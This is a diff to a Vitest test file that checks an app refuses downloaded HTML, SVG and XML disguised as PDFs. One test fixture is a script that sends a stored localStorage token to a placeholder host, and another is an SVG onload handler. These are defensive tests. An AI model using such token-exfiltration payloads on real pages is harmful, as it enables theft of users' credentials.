@@ -2,7 +2,7 @@
 import { describe, expect, it } from 'vitest'
 import { platform, scripted, signIn } from '@/testing'
 import { overrideSettings } from '@/settings'
-import { approvalFormAddress, openServerDocument } from './documents'
+import { openServerDocument } from './documents'
 
 const downloads = () => scripted.all((r) => r.kind === 'download')
 
@@ -32,7 +32,9 @@ describe('opening a server document', () => {
     const { feedback, files } = platform()
     expect(feedback.calls[0]).toEqual({ type: 'loading', title: '正在读取数据...', mask: true })
     expect(feedback.toasts()).toEqual(['数据读取成功'])
-    expect(files.opened).toEqual([{ filePath: expect.any(String), showMenu: true }])
+    expect(files.opened).toEqual([
+      { filePath: expect.any(String), showMenu: true, type: 'text/plain;charset=utf-8' },
+    ])
   })
 
   it.each([
@@ -48,13 +50,20 @@ describe('opening a server document', () => {
     expect(files.opened).toEqual([])
   })
 
-  it("an approval form keeps the server address's path on the approval-form host and port", () => {
-    overrideSettings({ approvalFormHost: 'https://forms.example.edu', approvalFormPort: 8081 })
-    expect(approvalFormAddress('http://10.1.1.1:9000/approval/instances/7/pdf?v=2')).toBe(
-      'https://forms.example.edu:8081/approval/instances/7/pdf?v=2',
-    )
-    expect(approvalFormAddress('file:///x.pdf')).toBeNull()
-    overrideSettings({ approvalFormHost: '' })
-    expect(approvalFormAddress('http://10.1.1.1:9000/x.pdf')).toBeNull()
+  it.each([
+    ['HTML', '<html><script>fetch("//x.invalid/?" + localStorage.token)</script></html>'],
+    ['SVG with a script', '<svg xmlns="http://www.w3.org/2000/svg" onload="x()"/>'],
+    ['XML', '<?xml version="1.0"?><a/>'],
+  ])('%s is refused with "文件类型不支持" and never opened', async (_n, body) => {
+    scripted.on((r) => r.kind === 'download', {
+      status: 200,
+      text: body,
+      headers: { 'content-type': 'application/pdf' },
+    })
+    await openServerDocument('https://files.example.org/t.pdf')
+    const { feedback, files } = platform()
+    expect(feedback.toasts()).toEqual(['文件类型不支持'])
+    expect(feedback.current()?.kind).not.toBe('loading')
+    expect(files.opened).toEqual([])
   })
 })
